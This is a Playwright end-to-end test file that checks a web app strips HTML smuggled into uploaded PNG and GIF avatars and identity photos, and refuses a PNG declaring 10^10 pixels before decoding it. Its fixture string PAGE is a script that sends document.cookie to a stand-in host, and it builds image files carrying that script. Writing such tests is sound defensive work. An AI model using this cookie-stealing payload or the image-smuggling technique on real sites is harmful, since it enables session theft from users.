// A picked picture in the browser itself: one that declares more pixels than any camera takes is
// refused before the browser decodes it, and what goes to the gateway is the picture drawn again
// by the browser, holding nothing that rode along in the picked file.
import { readFileSync } from 'node:fs';
import { deflateSync } from 'node:zlib';
import { expect, test, type Page } from '@playwright/test';
import { createAccount, requests, type TestAccount } from './support/gateway';
import { signIn } from './support/wallet';

const AVATAR_FIXTURE = 'e2e/fixtures/profile_avatar.png';
const PAGE = '<html><body><script>fetch("https://collect.test/?" + document.cookie)</script></body></html>';

async function openEditProfile(page: Page) {
  await page.getByTestId('home-menu').click();
  await expect(page.getByTestId('ProfileScreen')).toBeVisible();
  await page.getByTestId('menu-my-account').click();
  await page.getByRole('button', { name: 'Edit Profile' }).click();
  await expect(page.getByTestId('EditProfileScreen')).toBeVisible();
}

async function pick(page: Page, file: { name: string; mimeType: string; buffer: Buffer }) {
  await page.getByTestId('edit-avatar').click();
  const chooser = page.waitForEvent('filechooser');
  await page.getByTestId('image-picker-sheet').getByRole('button', { name: 'Gallery' }).click();
  await (await chooser).setFiles(file);
}

/** Picks the file as the avatar, saves, and answers the bytes the gateway was sent. */
async function sentAvatar(
  page: Page,
  account: TestAccount,
  file: { name: string; mimeType: string; buffer: Buffer },
) {
  await pick(page, file);
  await expect(page.getByTestId('picked-avatar')).toBeVisible();
  await page.getByTestId('edit-confirm').click();
  await expect(page.getByRole('dialog', { name: 'Updated Successfully' })).toBeVisible();
  const [sent] = await requests({ email: account.email, path: '/user/v3/Setting/ChangeAvatar' });
  return Buffer.from((JSON.parse(sent!.body) as { imageBase64: string }).imageBase64, 'base64');
}

/** A PNG's chunk types in order, its size, and whether its last chunk ends the file. */
function pngLayout(bytes: Buffer) {
  expect(bytes.subarray(0, 8)).toEqual(Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]));
  const types: string[] = [];
  let at = 8;
  while (at + 12 <= bytes.length) {
    types.push(bytes.toString('latin1', at + 4, at + 8));
    at += 12 + bytes.readUInt32BE(at);
  }
  return { types, size: [bytes.readUInt32BE(16), bytes.readUInt32BE(20)], endsAtItsEnd: at === bytes.length };
}

const TEXT_CHUNKS = ['tEXt', 'zTXt', 'iTXt', 'eXIf'];

test('a PNG with a page after its end goes to the gateway as the picture alone', async ({ page }) => {
  const account = await createAccount();
  await signIn(page, account);
  await openEditProfile(page);
  const picked = Buffer.concat([readFileSync(AVATAR_FIXTURE), Buffer.from(PAGE)]);
  const sent = await sentAvatar(page, account, { name: 'avatar.png', mimeType: 'image/png', buffer: picked });
  const layout = pngLayout(sent);
  expect(layout.types.at(-1)).toBe('IEND');
  expect(layout.endsAtItsEnd).toBe(true);
  expect(layout.types.filter((t) => TEXT_CHUNKS.includes(t))).toEqual([]);
  expect(layout.size).toEqual([32, 32]);
  expect(sent.toString('latin1')).not.toContain('script');
});

test('a GIF with an HTML comment goes to the gateway as a PNG of its picture, without the comment', async ({
  page,
}) => {
  const account = await createAccount();
  await signIn(page, account);
  const comment = Buffer.from(PAGE);
  // A 1×1 GIF: header, screen, two colours, the comment, one frame, the trailer.
  const gif = Buffer.concat([
    Buffer.from('GIF89a'),
    Buffer.from([1, 0, 1, 0, 0x80, 0, 0, 0xff, 0xff, 0xff, 0, 0, 0]),
    Buffer.from([0x21, 0xfe, comment.length]),
    comment,
    Buffer.from([0, 0x2c, 0, 0, 0, 0, 1, 0, 1, 0, 0, 0x02, 0x02, 0x44, 0x01, 0x00, 0x3b]),
  ]);
  // The identity photos go as the picker hands them on: the GIF is the handheld one.
  await page.getByTestId('home-menu').click();
  await page.getByTestId('menu-security').click();
  await page.getByRole('button', { name: /Account Verification/ }).click();
  await page.getByRole('button', { name: 'Start Verifying' }).click();
  const form = page.getByTestId('AccountVerification2Screen');
  await form.getByLabel('Real Name').fill('Ann Lee');
  await form.getByLabel('Document No.').fill('900101-14-5678');
  await form.getByTestId('kyc-next').click();
  for (const [step, file] of [
    [3, { name: 'moving.gif', mimeType: 'image/gif', buffer: gif }],
    [4, { name: 'front.png', mimeType: 'image/png', buffer: readFileSync('e2e/fixtures/kyc_front.png') }],
    [5, { name: 'back.png', mimeType: 'image/png', buffer: readFileSync('e2e/fixtures/kyc_back.png') }],
  ] as const) {
    const screen = page.getByTestId(`AccountVerification${step}Screen`);
    await screen.getByRole('button', { name: 'Choose photo' }).click();
    const chooser = page.waitForEvent('filechooser');
    await page.getByTestId('image-picker-sheet').getByRole('button', { name: 'Gallery' }).click();
    await (await chooser).setFiles(file);
    await expect(screen.getByTestId('kyc-photo')).toBeVisible();
    await screen.getByTestId('kyc-next').click();
  }
  await expect(page.getByTestId('AccountVerification6Screen')).toBeVisible();
  const [submission] = await requests({ email: account.email, path: '/user/v3/Setting/CreateKYCLevelTwo' });
  const body = JSON.parse(submission!.body) as { handheldICImageBase64: string };
  const sent = Buffer.from(body.handheldICImageBase64, 'base64');
  const layout = pngLayout(sent);
  expect(layout.endsAtItsEnd).toBe(true);
  expect(layout.types.filter((t) => TEXT_CHUNKS.includes(t))).toEqual([]);
  expect(layout.size).toEqual([1, 1]);
  expect(sent.toString('latin1')).not.toContain('script');
});

test('a PNG declaring 10^10 pixels is refused before the browser decodes it, and nothing is sent', async ({
  page,
}) => {
  // Counts the browser's decodes of pictures (the picker decodes through createImageBitmap).
  await page.addInitScript(() => {
    const decode = window.createImageBitmap.bind(window);
    const w = window as unknown as { decodes: number };
    w.decodes = 0;
    window.createImageBitmap = ((...args: Parameters<typeof createImageBitmap>) => {
      w.decodes++;
      return decode(...args);
    }) as typeof createImageBitmap;
  });
  const warnings: string[] = [];
  page.on('console', (m) => void (m.type() === 'warning' && warnings.push(m.text())));
  const account = await createAccount();
  await signIn(page, account);
  await openEditProfile(page);
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(100_000, 0);
  ihdr.writeUInt32BE(100_000, 4);
  ihdr[8] = 8;
  ihdr[9] = 6;
  const chunk = (type: string, data: Buffer) => {
    const head = Buffer.alloc(8);
    head.writeUInt32BE(data.length);
    head.write(type, 4, 'latin1');
    // The CRC is left zero: the gate refuses the file on its declared size before anything checks it.
    return Buffer.concat([head, data, Buffer.alloc(4)]);
  };
  const huge = Buffer.concat([
    readFileSync(AVATAR_FIXTURE).subarray(0, 8),
    chunk('IHDR', ihdr),
    chunk('IDAT', deflateSync(Buffer.alloc(0))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
  expect(huge.length).toBeLessThan(80);
  const decodes = () => page.evaluate(() => (window as unknown as { decodes: number }).decodes);
  // Other pictures of the app (video thumbnails) are decoded too: count from here.
  const before = await decodes();
  await pick(page, { name: 'huge.png', mimeType: 'image/png', buffer: huge });
  await expect(page.getByText('The picture could not be read. Please choose another one.')).toBeVisible();
  expect(warnings).toContain('picture refused: it declares 100000 × 100000 pixels');
  expect(await decodes()).toBe(before);
  await page.getByRole('button', { name: 'Okay' }).click();
  await expect(page.getByTestId('picked-avatar')).toHaveCount(0);
  expect(await requests({ email: account.email, path: '/user/v3/Setting/ChangeAvatar' })).toEqual([]);
});
